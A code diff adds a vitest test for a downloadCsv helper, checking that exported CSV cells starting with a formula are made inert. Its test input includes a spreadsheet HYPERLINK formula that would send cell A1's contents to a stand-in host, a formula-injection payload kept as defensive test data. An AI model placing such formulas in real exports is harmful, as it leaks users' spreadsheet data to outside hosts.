@@ -5,7 +5,7 @@ import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
 import { BASE, renderAt, serveRequests, server, signedIn } from "../assign/test-harness.tsx";
 import { ReportsPage } from "../../pages/reports/ReportsPage.tsx";
 import { PracticeReportView } from "./PracticeReportView.tsx";
-import { downloadBlob } from "./download.ts";
+import { downloadBlob, downloadCsv } from "./download.ts";
 
 vi.hoisted(() => {
   (globalThis as { MARVILO_API_URL?: string }).MARVILO_API_URL = "https://api.test/";
@@ -160,5 +160,22 @@ describe("downloadBlob", () => {
     vi.advanceTimersByTime(1);
     expect(revoke).toHaveBeenCalledWith("blob:1");
     click.mockRestore();
+  });
+});
+
+describe("downloadCsv", () => {
+  it("saves the service's CSV with formula starts made inert, whatever the service sent", async () => {
+    const saved: Blob[] = [];
+    Object.assign(URL, {
+      createObjectURL: (b: Blob) => (saved.push(b), "blob:csv"),
+      revokeObjectURL: vi.fn(),
+    });
+    const click = vi.spyOn(HTMLAnchorElement.prototype, "click").mockImplementation(() => {});
+    downloadCsv('nome,email\r\n"=HYPERLINK(""https://x.test/?""&A1)",a@x.com\r\n', "alunos.csv");
+    click.mockRestore();
+    expect(saved[0]?.type).toBe("text/csv;charset=utf-8");
+    expect(await saved[0]?.text()).toBe(
+      'nome,email\r\n"\'=HYPERLINK(""https://x.test/?""&A1)",a@x.com\r\n',
+    );
   });
 });
